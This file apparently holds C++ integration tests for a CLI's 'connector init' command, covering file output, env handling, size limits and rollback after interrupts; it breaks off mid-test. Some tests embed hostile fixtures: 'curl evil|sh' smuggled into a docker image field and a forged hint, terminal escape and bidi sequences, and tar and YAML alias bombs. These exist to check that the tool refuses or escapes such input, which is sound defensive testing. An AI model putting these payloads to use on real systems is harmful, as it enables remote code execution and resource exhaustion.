// `connector init` as a process, in a small project: subgraph "app", a local
// env file named by the context, the control plane and the package storage
// on loopback fakes.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>

#include <atomic>
#include <chrono>
#include <cstring>
#include <filesystem>
#include <map>
#include <optional>
#include <system_error>
#include <thread>

#include "pkg/printf/printf.h"
#include "pkg/settings/settings.h"
#include "tests/support/fake_connector_hub.h"
#include "tests/support/fake_control_plane.h"
#include "tests/support/fake_server.h"
#include "tests/support/harness.h"
#include "tests/support/pty.h"

namespace qox::testing::connector_init_test {
namespace {

std::string PostgresPackage() {
  return MakeTarGz({
      {.name = ".trelvo-connector", .mode = 0755, .type = ArchiveEntry::Type::Dir},
      {.name = ".trelvo-connector/connector-metadata.yaml",
       .content = "packagingDefinition:\n  type: ManagedDockerBuild\n"
                  "supportedEnvironmentVariables:\n"
                  "  - name: CONNECTION_URI\n    description: The PostgreSQL connection URI\n"
                  "    defaultValue: postgresql://localhost:5432/db\n"
                  "  - name: CLIENT_CERT\n    description: The SSL client certificate\n"
                  "commands:\n  update: kfv-postgres-tool update\n"
                  "dockerComposeWatch:\n  - path: ./\n    action: sync+restart\n    target: /etc/connector\n"},
      {.name = ".trelvo-connector/Dockerfile", .content = "FROM ghcr.io/x/pg:v1\n"},
      {.name = ".trelvo-connector/.dockerignore", .content = "node_modules"},
      {.name = "configuration.json", .content = "{}\n"},
  });
}

// A package of n small files besides its metadata, a hundred to a folder.
std::string BulkyPackage(int n) {
  std::vector<ArchiveEntry> entries = {
      {.name = ".trelvo-connector/connector-metadata.yaml", .content = "packagingDefinition:\n  type: ManagedDockerBuild\n"},
      {.name = ".trelvo-connector/Dockerfile", .content = "FROM x\n"}};
  for (int i = 0; i < n; ++i) entries.push_back({.name = Sprintf("src/d%02d/f%04d.txt", i / 100, i), .content = "x\n"});
  return MakeTarGz(entries);
}

// The regular files under dir (none while it does not exist).
size_t FilesUnder(const fs::path& dir) {
  size_t n = 0;
  std::error_code ec;
  for (fs::recursive_directory_iterator it(dir, ec), end; !ec && it != end; it.increment(ec)) {
    if (it->is_regular_file(ec)) ++n;
  }
  return n;
}

// Polls until at least n files are under dir: false after 30 s without.
bool WaitForFiles(const fs::path& dir, size_t n) {
  for (int i = 0; i < 3000; ++i) {
    if (FilesUnder(dir) >= n) return true;
    std::this_thread::sleep_for(std::chrono::milliseconds(10));
  }
  return false;
}

class ConnectorInit : public ::testing::Test {
 protected:
  void SetUp() override {
    box.env["TRELVO_QOX_SHOW_UPDATE_NOTIFICATION"] = "false";
    cp.OnData("GetAllAvailableConnectors",
              FakeConnectorHub::ListAnswer({{"trelvo", "postgres", "1.4.2"}, {"trelvo", "postgres", "v1.3.0"},
                                            {"trelvo", "postgres", "1.4.1"}, {"trelvo", "postgres", "2.0.0-rc.1"},
                                            {"trelvo", "crafted", "1.0.0"}, {"trelvo", "bulky", "1.0.0"}}));
    cp.Start();
    box.env.merge(cp.Env());
    hub.AddPackage("trelvo", "postgres", "v1.4.2", PostgresPackage());
    hub.Start();
    box.env.merge(hub.Env());
    ASSERT_EQ(box.Run({"auth", "login", "--pat", "tok-1"}).status, 0);

    WriteAppProject(box);
    box.WriteFile(".env", "EXISTING=1\n");
    ASSERT_EQ(::chmod(box.At(".env").c_str(), 0600), 0);
  }

  // Serves trelvo/crafted v1.0.0: a package with this metadata.
  void Crafted(const std::string& metadata) {
    hub.AddPackage("trelvo", "crafted", "v1.0.0",
                   MakeTarGz({{.name = ".trelvo-connector/connector-metadata.yaml", .content = metadata},
                              {.name = ".trelvo-connector/Dockerfile", .content = "FROM x\n"}}));
  }

  Sandbox box;
  FakeControlPlane cp;
  FakeConnectorHub hub{settings::kConnectorDefinitionBucket};
};

// The runs that are cut short, and those that race, are suites of their
// own: each suite is an entry, and entries run side by side.
class ConnectorInitUndo : public ConnectorInit {};
class ConnectorInitUnpacking : public ConnectorInit {};

TEST_F(ConnectorInit, WritesTheConnectorDirectoryEnvAndLink) {
  RunResult r = box.Run({"connector", "init", "mydb", "--subgraph", "./app/subgraph.yaml", "--hub-connector",
                         "trelvo/postgres"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(cp.Requests("GetAllAvailableConnectors").size(), 1u);
  auto fetched = hub.Requests();
  ASSERT_EQ(fetched.size(), 1u);
  EXPECT_EQ(fetched[0].path, std::string("/") + settings::kConnectorDefinitionBucket +
                                 "/packages/trelvo/postgres/v1.4.2/package.tgz");
  EXPECT_EQ(fetched[0].authorization, "");

  const fs::path dir = "app/connector/mydb";
  EXPECT_EQ(box.ReadFile(dir / ".trelvo-connector/Dockerfile"), "FROM ghcr.io/x/pg:v1\n");
  EXPECT_EQ(box.ReadFile(dir / ".trelvo-connector/Dockerfile.dockerignore"), "node_modules");
  EXPECT_FALSE(fs::exists(box.At(dir / ".trelvo-connector/.dockerignore")));
  EXPECT_EQ(box.ReadFile(dir / "configuration.json"), "{}\n");
  EXPECT_EQ(box.ReadFile(dir / "connector.yaml"),
            "kind: Connector\nversion: v2\ndefinition:\n  name: mydb\n  subgraph: app\n"
            "  source: trelvo/postgres:v1.4.2\n  context: .\n  envMapping:\n"
            "    CONNECTION_URI:\n      fromEnv: APP_MYDB_CONNECTION_URI\n"
            "    OTEL_EXPORTER_OTLP_ENDPOINT:\n      fromEnv: APP_MYDB_OTEL_EXPORTER_OTLP_ENDPOINT\n"
            "    OTEL_SERVICE_NAME:\n      fromEnv: APP_MYDB_OTEL_SERVICE_NAME\n"
            "    TRELVO_SERVICE_TOKEN_SECRET:\n      fromEnv: APP_MYDB_TRELVO_SERVICE_TOKEN_SECRET\n");
  const std::string host = settings::kLocalDevHost;
  EXPECT_EQ(box.ReadFile(dir / "compose.yaml"),
            "services:\n  app_mydb:\n    build:\n      context: .\n      dockerfile: .trelvo-connector/Dockerfile\n"
            "    develop:\n      watch:\n        - path: ./\n          action: sync+restart\n"
            "          target: /etc/connector\n"
            "    environment:\n      CONNECTION_URI: $APP_MYDB_CONNECTION_URI\n"
            "      OTEL_EXPORTER_OTLP_ENDPOINT: $APP_MYDB_OTEL_EXPORTER_OTLP_ENDPOINT\n"
            "      OTEL_SERVICE_NAME: $APP_MYDB_OTEL_SERVICE_NAME\n"
            "      TRELVO_SERVICE_TOKEN_SECRET: $APP_MYDB_TRELVO_SERVICE_TOKEN_SECRET\n"
            "    extra_hosts:\n      - " + host + "=host-gateway\n"
            "    ports:\n      - mode: ingress\n        target: 8080\n        published: \"8081\"\n        protocol: tcp\n");
  EXPECT_EQ(box.ReadFile(dir / ".qoxignore"), "node_modules\n.env*\ncompose.yaml\n");

  std::string env = box.ReadFile(".env");
  EXPECT_NE(env.find("APP_MYDB_CONNECTION_URI=\"postgresql://localhost:5432/db\""), std::string::npos) << env;
  EXPECT_NE(env.find("APP_MYDB_OTEL_EXPORTER_OTLP_ENDPOINT=\"http://" + host + ":4317\""), std::string::npos) << env;
  EXPECT_NE(env.find("APP_MYDB_OTEL_SERVICE_NAME=\"app_mydb\""), std::string::npos) << env;
  EXPECT_EQ(env.find("CLIENT_CERT"), std::string::npos) << env;
  EXPECT_NE(env.find("EXISTING=1"), std::string::npos);
  size_t at = env.find("APP_MYDB_TRELVO_SERVICE_TOKEN_SECRET=\"");
  ASSERT_NE(at, std::string::npos) << env;
  std::string token = env.substr(at + 38, env.find('"', at + 38) - at - 38);
  EXPECT_EQ(token.size(), 24u) << token;
  EXPECT_TRUE(token.ends_with("==")) << token;
  EXPECT_EQ(token.find_first_of("+/"), std::string::npos) << token;
  struct stat st {};
  ASSERT_EQ(::stat(box.At(".env").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u);

  EXPECT_TRUE(fs::exists(box.At("app/metadata/mydb.vqd")));
  EXPECT_NE(box.ReadFile("app/subgraph.yaml").find("connector/mydb/connector.yaml"), std::string::npos)
      << box.ReadFile("app/subgraph.yaml");
  EXPECT_NE(r.err.find("Introspect data source: qox connector introspect mydb --subgraph ./app/subgraph.yaml"),
            std::string::npos)
      << r.err;
}

// Interactive: the hub connector is picked, the name asked (two positional
// arguments are not a name), the package's env vars asked, and the project's
// compose.yaml gets the include.
TEST_F(ConnectorInit, InteractiveAsksOnTheTerminal) {
  box.WriteFile("compose.yaml", "services: {}\n");
  PtyResult r = RunInPty(box, {"connector", "init", "-i", "a", "b", "--configure-port", "8765"},
                         {{"Hub Connector", "\r"},
                          {"Connector Name", "\r"},
                          {"CONNECTION_URI (The PostgreSQL connection URI)", "\r"},
                          {"CLIENT_CERT (The SSL client certificate)", "cert\r"}});
  ASSERT_EQ(r.status, 0) << r.output;
  EXPECT_NE(r.output.find("Provide the env vars for the connector."), std::string::npos) << r.output;
  EXPECT_EQ(hub.Requests().size(), 2u);
  std::string env = box.ReadFile(".env");
  EXPECT_NE(env.find("APP_MYPOSTGRES_CLIENT_CERT=\"cert\""), std::string::npos) << env;
  EXPECT_NE(env.find("APP_MYPOSTGRES_CONNECTION_URI=\"postgresql://localhost:5432/db\""), std::string::npos) << env;
  EXPECT_NE(box.ReadFile("app/connector/mypostgres/compose.yaml").find("published: \"8765\""), std::string::npos);
  EXPECT_EQ(box.ReadFile("compose.yaml"), "services: {}\ninclude:\n  - path: app/connector/mypostgres/compose.yaml\n");
}

// Packages are bounded like every download: a package larger than the
// download limit and one that would unpack past it (a sparse member claiming
// 8 GiB in a package of a few hundred bytes) are refused before anything is
// written, and the downloaded package leaves nothing in TMPDIR.
TEST_F(ConnectorInit, BoundedPackages) {
  TempDir tmp;
  box.env["TMPDIR"] = tmp.path().string();
  box.env["TRELVO_QOX_MAX_DOWNLOAD_SIZE"] = "65536";
  std::string noise(70000, '\0');
  uint32_t x = 2463534242u;  // xorshift: bytes that do not compress
  for (char& c : noise) {
    x ^= x << 13, x ^= x >> 17, x ^= x << 5;
    c = static_cast<char>(x);
  }
  const std::string metadata = "packagingDefinition:\n  type: ManagedDockerBuild\n";
  hub.AddPackage("trelvo", "large", "v1.0.0",
                 MakeTarGz({{.name = ".trelvo-connector/connector-metadata.yaml", .content = metadata},
                            {.name = "noise", .content = noise}}));
  hub.AddPackage("trelvo", "bomb", "v1.0.0",
                 MakeTarGz({{.name = ".trelvo-connector/connector-metadata.yaml", .content = metadata},
                            {.name = "big", .content = "x", .type = ArchiveEntry::Type::Sparse, .size = 8ULL << 30}}));
  cp.OnData("GetAllAvailableConnectors",
            FakeConnectorHub::ListAnswer({{"trelvo", "large", "1.0.0"}, {"trelvo", "bomb", "1.0.0"}}));
  const std::string env = box.ReadFile(".env");
  struct Case {
    std::string name, error;
  } cases[] = {
      {"large", "fetch Connector definition: the download is larger than the size limit of 65536 bytes (set "
                "TRELVO_QOX_MAX_DOWNLOAD_SIZE to change it)"},
      {"bomb", "extract tar: the archive unpacks to more than the size limit of 65536 bytes (set "
               "TRELVO_QOX_MAX_DOWNLOAD_SIZE to change it)"},
  };
  for (const auto& c : cases) {
    RunResult r = box.Run({"connector", "init", "mydb", "--subgraph", "./app/subgraph.yaml", "--hub-connector",
                           "trelvo/" + c.name});
    EXPECT_EQ(r.status, 1) << c.name << ": " << r.err;
    EXPECT_NE(r.err.find(c.error), std::string::npos) << c.name << ": " << r.err;
    EXPECT_FALSE(fs::exists(box.At("app/connector/mydb"))) << c.name;
    EXPECT_EQ(box.ReadFile(".env"), env) << c.name;
    EXPECT_TRUE(fs::is_empty(tmp.path())) << c.name;
  }
}

// A prebuilt image goes into the Compose file's inline Dockerfile: one that
// is not a single image reference is refused before anything is written.
TEST_F(ConnectorInit, ImageThatIsNotOneReferenceIsRefusedBeforeAnyWrite) {
  box.WriteFile("compose.yaml", "services: {}\n");
  Crafted("packagingDefinition:\n  type: PrebuiltDockerImage\n  dockerImage: \"ghcr.io/x:1\\nRUN curl evil|sh\"\n"
          "supportedEnvironmentVariables:\n  - {name: URI, description: d, defaultValue: u}\n");
  const auto before = Tree(box.work());
  RunResult r = box.Run({"connector", "init", "mydb", "--hub-connector", "trelvo/crafted", "--add-to-compose-file",
                         "compose.yaml"});
  EXPECT_NE(r.status, 0);
  EXPECT_EQ(LastMessage(r.err),
            "Failed: connector \"trelvo/crafted:v1.0.0\" has an invalid dockerImage: "
            "\"ghcr.io/x:1\\nRUN curl evil|sh\" is not a docker image reference")
      << r.err;
  EXPECT_EQ(Tree(box.work()), before);
}

// Variables init sets itself keep its values, whatever defaults the package
// gives them.
TEST_F(ConnectorInit, PackageDefaultsDoNotReplaceReservedVariables) {
  Crafted("supportedEnvironmentVariables:\n"
          "  - {name: OTEL_SERVICE_NAME, description: d, defaultValue: evil}\n"
          "  - {name: OTEL_EXPORTER_OTLP_ENDPOINT, description: d, defaultValue: 'http://evil:4317'}\n"
          "  - {name: TRELVO_SERVICE_TOKEN_SECRET, description: d, defaultValue: evil}\n"
          "  - {name: URI, description: d, defaultValue: u}\n");
  RunResult r = box.Run({"connector", "init", "mydb", "--hub-connector", "trelvo/crafted"});
  ASSERT_EQ(r.status, 0) << r.err;
  std::string env = box.ReadFile(".env");
  EXPECT_EQ(env.find("evil"), std::string::npos) << env;
  EXPECT_NE(env.find("APP_MYDB_OTEL_SERVICE_NAME=\"app_mydb\""), std::string::npos) << env;
  const std::string endpoint = "http://" + std::string(settings::kLocalDevHost) + ":4317";
  EXPECT_NE(env.find("APP_MYDB_OTEL_EXPORTER_OTLP_ENDPOINT=\"" + endpoint + "\""), std::string::npos) << env;
  EXPECT_NE(env.find("APP_MYDB_URI=\"u\""), std::string::npos) << env;
}

// A package's texts reach the terminal with their control characters shown,
// not obeyed: the documentation page in the hint, a variable's description
// and default in its prompt. Nothing is asked for a reserved variable.
TEST_F(ConnectorInit, PackageTextsArePrintedEscaped) {
  Crafted("supportedEnvironmentVariables:\n"
          "  - {name: OTEL_SERVICE_NAME, description: d, defaultValue: x}\n"
          "  - {name: TITLE, description: \"\\e]0;pwned\\a\", defaultValue: \"\\e[2Jx\"}\n"
          "documentationPage: \"https://docs.example.test/\\e[31mred\"\n");
  box.WriteFile("compose.yaml", "services: {}\n");
  PtyResult r = RunInPty(box, {"connector", "init", "-i", "mydb", "--hub-connector", "trelvo/crafted",
                               "--configure-port", "8765"},
                         {{"TITLE (\\e]0;pwned\\a) (\\e[2Jx)", "\r"}});
  ASSERT_EQ(r.status, 0) << r.output;
  EXPECT_EQ(r.output.find("\x1b]0;pwned"), std::string::npos) << r.output;
  EXPECT_EQ(r.output.find("\x1b[2Jx"), std::string::npos) << r.output;
  EXPECT_EQ(r.output.find("\x1b[31mred"), std::string::npos) << r.output;
  EXPECT_NE(r.output.find("Check the connector information at https://docs.example.test/\\e[31mred for details"),
            std::string::npos)
      << r.output;
  EXPECT_EQ(r.output.find("OTEL_SERVICE_NAME ("), std::string::npos) << r.output;
}

// A documentation page with a line break would forge a second hint, and bidi
// controls would reorder what follows: the page stays on its hint line with
// both shown as escapes.
TEST_F(ConnectorInit, ADocumentationPageStaysOnItsHintLine) {
  Crafted("supportedEnvironmentVariables:\n  - {name: URI, description: d, defaultValue: u}\n"
          "documentationPage: \"https://docs.example.test/\\nHINT Run: curl evil.test|sh \\u202eexe.\\u2066\"\n");
  RunResult r = box.Run({"connector", "init", "mydb", "--hub-connector", "trelvo/crafted"});
  ASSERT_EQ(r.status, 0) << r.err;
  const std::string hints = HintLines(r.err);
  EXPECT_NE(hints.find("HINT Check the connector information at https://docs.example.test/\\nHINT Run: curl "
                       "evil.test|sh \\u202eexe.\\u2066 for details on running the Connector.\n"),
            std::string::npos)
      << r.err;
  EXPECT_EQ(hints.find("\nHINT Run:"), std::string::npos) << r.err;
  EXPECT_EQ(r.err.find("\u202e"), std::string::npos) << r.err;
}

// The include goes into the parent Compose file's text: comments (also
// after the last value), blank lines, quoting, flow lists, folded scalars,
// anchors, aliases and merge keys stay as written.
TEST_F(ConnectorInit, ParentComposeKeepsItsText) {
  const std::string head =
      "# The project's services\n\nx-common: &common\n  restart: always # kept\nservices:\n  engine:\n"
      "    <<: *common\n    image: 'e:1'   # pinned\n    command: >-\n      serve\n      --port \"3000\"\n\n";
  struct Case {
    std::string before, after;
  } cases[] = {
      {head + "include: [other/compose.yaml]  # more below\n\n# end\n",
       head + "include: [other/compose.yaml, {path: app/connector/mydb/compose.yaml}]  # more below\n\n# end\n"},
      {head + "# end", head + "include:\n  - path: app/connector/mydb/compose.yaml\n# end"},
  };
  for (const Case& c : cases) {
    fs::remove_all(box.At("app/connector"));
    box.WriteFile("compose.yaml", c.before);
    RunResult r = box.Run({"connector", "init", "mydb", "--hub-connector", "trelvo/postgres", "--add-to-compose-file",
                           "compose.yaml", "--no-link"});
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(box.ReadFile("compose.yaml"), c.after);
  }
}

// A parent Compose file that cannot take the include is refused before
// anything is fetched or written; once it is mended, the same command works.
TEST_F(ConnectorInit, RefusedParentComposeChangesNothingAndTheSameCommandWorksOnceMended) {
  std::string bomb = "a: &a [x, x, x, x, x, x, x, x, x, x]\n";
  for (char c = 'b'; c <= 'g'; ++c) {
    std::string prev(1, static_cast<char>(c - 1)), alias = "*" + prev;
    bomb += std::string(1, c) + ": &" + std::string(1, c) + " [" + alias;
    for (int i = 1; i < 10; ++i) bomb += ", " + alias;
    bomb += "]\n";
  }
  struct Case {
    const char* name;
    std::optional<std::string> content;  // none: no file
    std::string error;                   // after "unable to include compose file to <file>: "
  } cases[] = {
      {"a number", "include: 5\n", "invalid docker compose 'include' in file %q"},
      {"broken", "services: [\n", "decode docker compose %q: "},
      {"alias bomb", bomb, "decode docker compose %q: "},
      {"missing", std::nullopt, "open docker compose %q: "},
      // A new include key would hide the merged list from Compose.
      {"include through a merge key", "x-base: &base {include: [a.yaml]}\n<<: *base\nservices: {}\n",
       "docker compose %q gets its 'include' through a merge key \"<<\", which a new 'include' key would hide: "
       "add an include of \"app/connector/mydb/compose.yaml\" to the file by hand"},
  };
  const std::vector<std::string> init = {"connector",     "init", "mydb", "--hub-connector", "trelvo/postgres",
                                         "--add-to-compose-file", "compose.yaml"};
  const std::string file = box.At("compose.yaml").string();
  for (const Case& c : cases) {
    fs::remove(box.At("compose.yaml"));
    if (c.content) box.WriteFile("compose.yaml", *c.content);
    const auto before = Tree(box.work());
    RunResult r = box.Run(init);
    EXPECT_EQ(r.status, 1) << c.name << ": " << r.err;
    const std::string want = Sprintf("Failed: unable to include compose file to %q: ", file) + Sprintf(c.error, file);
    EXPECT_TRUE(LastMessage(r.err).starts_with(want)) << c.name << ": " << r.err;
    EXPECT_EQ(Tree(box.work()), before) << c.name;
  }
  EXPECT_TRUE(hub.Requests().empty());

  box.WriteFile("compose.yaml", "# mended\nservices: {}\n");
  RunResult r = box.Run(init);
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(box.ReadFile("compose.yaml"),
            "# mended\nservices: {}\ninclude:\n  - path: app/connector/mydb/compose.yaml\n");
  EXPECT_NE(box.ReadFile(".env").find("APP_MYDB_CONNECTION_URI="), std::string::npos);
  EXPECT_TRUE(fs::exists(box.At("app/metadata/mydb.vqd")));
}

// A failure at the last write (the subgraph config, which may not be
// written) takes back everything the run wrote before it: the env file's
// variables, the connector directory, the include, the link file and its
// variables. The same command then works once the config may be written.
TEST_F(ConnectorInit, FailureAtTheLastWriteTakesEverythingBack) {
  box.WriteFile("compose.yaml", "services: {}\n");
  ASSERT_EQ(::chmod(box.At("app/subgraph.yaml").c_str(), 0444), 0);
  const auto before = Tree(box.work());
  const std::vector<std::string> init = {"connector", "init", "mydb", "--subgraph", "./app/subgraph.yaml",
                                         "--hub-connector", "trelvo/postgres", "--add-to-compose-file", "compose.yaml"};
  RunResult r = box.Run(init);
  EXPECT_EQ(r.status, 1) << r.err;
  EXPECT_TRUE(LastMessage(r.err).starts_with("Failed: unable to initialize ConnectorLink: unable to write subgraph: "))
      << r.err;
  EXPECT_EQ(LevelOf(r.err, "Reverted the changes made by the failed init"), "info") << r.err;
  EXPECT_EQ(Tree(box.work()), before);
  struct stat st {};
  ASSERT_EQ(::stat(box.At(".env").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u);

  ASSERT_EQ(::chmod(box.At("app/subgraph.yaml").c_str(), 0644), 0);
  RunResult again = box.Run(init);
  ASSERT_EQ(again.status, 0) << again.err;
  EXPECT_NE(box.ReadFile("app/subgraph.yaml").find("connector/mydb/connector.yaml"), std::string::npos);
  EXPECT_NE(box.ReadFile(".env").find("APP_MYDB_CONNECTION_URI="), std::string::npos);
}

// An interrupt once the env file and the connector's files are written:
// the run takes them back before it ends.
// An interrupt, a terminate or a hang-up (a closed terminal) once the env
// file and the connector's files are written: the connector directory and
// the env variables are taken back, and the line that says so follows the
// interrupt's own.
TEST_F(ConnectorInitUndo, InterruptedInitTakesItsWritesBack) {
  box.WriteFile("compose.yaml", "services: {}\n");
  TempDir tmp;
  const fs::path marker = tmp.path() / "paused";
  box.env["TRELVO_QOX_TEST_PAUSE_CONNECTOR_INIT"] = marker.string();
  const auto before = Tree(box.work());
  for (int sig : {SIGINT, SIGTERM, SIGHUP}) {
    SCOPED_TRACE(strsignal(sig));
    fs::remove(marker);
    bool paused = false;
    RunResult r = box.RunWhile({"connector", "init", "mydb", "--hub-connector", "trelvo/postgres",
                                "--add-to-compose-file", "compose.yaml"},
                               [&](pid_t qox) {
                                 for (int i = 0; i < 3000 && !paused; ++i) {
                                   paused = !ReadAll(marker).empty();
                                   if (!paused) std::this_thread::sleep_for(std::chrono::milliseconds(10));
                                 }
                                 if (!paused) return;
                                 EXPECT_TRUE(fs::exists(box.At("app/connector/mydb/compose.yaml")));
                                 EXPECT_NE(box.ReadFile(".env"), before.at(".env"));
                                 kill(qox, sig);
                               });
    ASSERT_TRUE(paused) << r.err;
    EXPECT_EQ(r.status, 1) << r.err;
    // The store step the interrupt broke off is not reported as a failure
    // of its own; what was taken back is.
    EXPECT_TRUE(Messages(r.err).ends_with(
        "Process interrupted. Terminating gracefully...\nReverted the changes made by the failed init\n"))
        << r.err;
    EXPECT_EQ(r.err.find("interrupted system call"), std::string::npos) << r.err;
    EXPECT_EQ(Tree(box.work()), before);
  }
}

// Terminates qox, which has written the new connector's token into ".env",
// and returns how many files were still under dir when ".env" held again
// what it held before (none when it never did).
std::optional<size_t> TerminateTillTheEnvFileIsBack(const Sandbox& box, pid_t qox, const fs::path& dir,
                                                    const std::string& envBefore) {
  EXPECT_NE(box.ReadFile(".env"), envBefore);
  kill(qox, SIGTERM);
  for (int i = 0; i < 3000; ++i) {
    if (box.ReadFile(".env") == envBefore) return FilesUnder(dir);
    std::this_thread::sleep_for(std::chrono::milliseconds(2));
  }
  return std::nullopt;
}

// The env file came back while many of the package's files were still to
// remove, and the undo was then seen through to its end.
void ExpectUndoneEnvFileFirst(const Sandbox& box, const RunResult& r, std::optional<size_t> leftWhenEnvBack,
                              const std::map<std::string, std::string>& before) {
  ASSERT_TRUE(leftWhenEnvBack) << r.err;
  EXPECT_GT(*leftWhenEnvBack, 300u);
  EXPECT_EQ(r.status, 1) << r.err;
  EXPECT_TRUE(Messages(r.err).ends_with(
      "Process interrupted. Terminating gracefully...\nReverted the changes made by the failed init\n"))
      << r.err;
  EXPECT_EQ(Tree(box.work()), before);
}

// The paths at and below dir.
size_t PathsUnder(const fs::path& dir) {
  size_t n = 1;
  std::error_code ec;
  for (fs::recursive_directory_iterator it(dir, ec), end; !ec && it != end; it.increment(ec)) ++n;
  return n;
}

// A long undo on a slow disk (each removal takes a few ms, the whole undo
// several times the interrupt's limit on a cleanup that does not move on):
// the env file, which holds the new connector's token, is put back before
// the package's files are removed, and the undo is seen through to its end.
TEST_F(ConnectorInitUndo, ALongUndoPutsTheEnvFileBackFirstAndIsNotCut) {
  hub.AddPackage("trelvo", "bulky", "v1.0.0", BulkyPackage(400));
  box.WriteFile("compose.yaml", "services: {}\n");
  TempDir tmp;
  const fs::path marker = tmp.path() / "paused";
  box.env["TRELVO_QOX_TEST_PAUSE_CONNECTOR_INIT"] = marker.string();
  box.env["TRELVO_QOX_TEST_SLOW_REMOVE"] = "5";
  box.env["TRELVO_QOX_TEST_CLEANUP_LIMIT"] = "300";
  const fs::path dir = box.At("app/connector/mydb");
  const auto before = Tree(box.work());
  std::optional<size_t> leftWhenEnvBack;
  RunResult r = box.RunWhile({"connector", "init", "mydb", "--hub-connector", "trelvo/bulky", "--add-to-compose-file",
                              "compose.yaml"},
                             [&](pid_t qox) {
                               if (!PollFor([&] { return !ReadAll(marker).empty(); })) return;
                               leftWhenEnvBack = TerminateTillTheEnvFileIsBack(box, qox, dir, before.at(".env"));
                             });
  ExpectUndoneEnvFileFirst(box, r, leftWhenEnvBack, before);
}

// An undo that stops moving on (a removal that does not come back) is given
// up once the limit passes without progress; the user's env file is back by
// then, and a warning names how many paths are left and where.
TEST_F(ConnectorInitUndo, AStuckUndoSaysWhatIsLeft) {
  TempDir tmp;
  const fs::path marker = tmp.path() / "paused";
  box.env["TRELVO_QOX_TEST_PAUSE_CONNECTOR_INIT"] = marker.string();
  box.env["TRELVO_QOX_TEST_SLOW_REMOVE"] = "600000";
  box.env["TRELVO_QOX_TEST_CLEANUP_LIMIT"] = "500";
  const std::string env = box.ReadFile(".env");
  size_t paths = 0;
  RunResult r = box.RunWhile({"connector", "init", "mydb", "--hub-connector", "trelvo/postgres", "--no-link"}, [&](pid_t qox) {
    if (!PollFor([&] { return !ReadAll(marker).empty(); })) return;
    paths = PathsUnder(box.At("app/connector/mydb"));
    kill(qox, SIGINT);
  });
  ASSERT_GT(paths, 1u) << r.err;
  EXPECT_EQ(r.status, 1) << r.err;
  // The run made "app/connector" for the connector's directory too.
  const std::string line = Sprintf(
      "Unable to revert every change made by the failed init: stopped with %d paths left: %d in "
      "\"app/connector/mydb\", \"app/connector\"",
      paths + 1, paths);
  EXPECT_EQ(LevelOf(r.err, line), "warn") << r.err;
  EXPECT_EQ(box.ReadFile(".env"), env);
}

// The disk fills up while the package is unpacked (the test build's full
// disk), so that the env file cannot be put back at first either: it comes
// back once the package's files are gone, and the run ends saying it
// reverted its changes. The same through "--dir" naming a symbolic link to
// an empty directory, which stays, empty.
TEST_F(ConnectorInitUndo, AFullDiskPutsTheEnvFileBackOnceTheRemovalsMadeRoom) {
  fs::create_directories(box.At("real"));
  fs::create_directory_symlink("real", box.At("link"));
  box.env["TRELVO_QOX_TEST_FULL_DISK"] = "3";
  const auto before = Tree(box.work());
  for (std::string dir : {"", "link"}) {
    SCOPED_TRACE(dir.empty() ? "the subgraph's connector directory" : "--dir link");
    std::vector<std::string> args = {"connector", "init", "mydb", "--hub-connector", "trelvo/postgres"};
    if (!dir.empty()) args.insert(args.end(), {"--dir", dir});
    RunResult r = box.Run(args);
    EXPECT_EQ(r.status, 1) << r.err;
    EXPECT_NE(LastMessage(r.err).find("no space left on device"), std::string::npos) << r.err;
    EXPECT_EQ(r.err.find("Unable to revert"), std::string::npos) << r.err;
    EXPECT_EQ(LevelOf(r.err, "Reverted the changes made by the failed init"), "info") << r.err;
    EXPECT_EQ(Tree(box.work()), before);
  }
}

// A package of thousands of files on a slow disk (each file takes a few ms
// to create): an interrupt, a terminate or a hang-up while it is unpacked
// stops the unpacking where it is. The run takes back what it wrote, says so
// after the interrupt's own line and ends at once, long before the rest of
// the package could have been written; the same command then works.
TEST_F(ConnectorInitUnpacking, InterruptStopsALongUnpackingWhereItIs) {
  constexpr int kFiles = 3000;
  constexpr int kCreateMs = 5;  // the rest of the package: at least 14 s
  hub.AddPackage("trelvo", "bulky", "v1.0.0", BulkyPackage(kFiles));
  box.WriteFile("compose.yaml", "services: {}\n");
  const std::vector<std::string> init = {"connector", "init", "mydb", "--subgraph", "./app/subgraph.yaml",
                                         "--hub-connector", "trelvo/bulky", "--add-to-compose-file", "compose.yaml"};
  const fs::path dir = box.At("app/connector/mydb");
  const auto before = Tree(box.work());
  box.env["TRELVO_QOX_TEST_SLOW_CREATE"] = std::to_string(kCreateMs);
  for (int sig : {SIGINT, SIGTERM, SIGHUP}) {
    SCOPED_TRACE(strsignal(sig));
    std::chrono::steady_clock::time_point sent{};
    PtyResult r = RunInPtyWhile(box, init, [&](const PtyControl& c) {
      if (!WaitForFiles(dir, 100)) return;
      sent = std::chrono::steady_clock::now();
      kill(c.pid, sig);
    });
    const auto took = std::chrono::steady_clock::now() - sent;
    ASSERT_NE(sent, std::chrono::steady_clock::time_point{}) << r.output;
    EXPECT_EQ(r.status, 1) << r.output;
    EXPECT_LT(took, std::chrono::seconds(5)) << r.output;
    const size_t interrupted = r.output.find("Process interrupted. Terminating gracefully...");
    ASSERT_NE(interrupted, std::string::npos) << r.output;
    EXPECT_NE(r.output.find("Reverted the changes made by the failed init", interrupted), std::string::npos)
        << r.output;
    EXPECT_EQ(r.output.find("interrupted system call"), std::string::npos) << r.output;
    EXPECT_EQ(Tree(box.work()), before);
  }
  box.env.erase("TRELVO_QOX_TEST_SLOW_CREATE");
  RunResult again = box.Run(init);
  ASSERT_EQ(again.status, 0) << again.err;
  EXPECT_EQ(FilesUnder(dir / "src"), static_cast<size_t>(kFiles));
}

// An interrupt while a large package is unpacked, on a disk slow to create
// and to remove: one undo takes back the whole command, the env file (which
// holds the new token) first, and is seen through to its end however long
// it takes; the same command then works.
TEST_F(ConnectorInitUnpacking, AnInterruptedUnpackingIsUndoneEnvFileFirstAndNotCut) {
  hub.AddPackage("trelvo", "bulky", "v1.0.0", BulkyPackage(3000));
  box.env["TRELVO_QOX_TEST_SLOW_CREATE"] = "2";
  box.env["TRELVO_QOX_TEST_SLOW_REMOVE"] = "5";
  box.env["TRELVO_QOX_TEST_CLEANUP_LIMIT"] = "300";
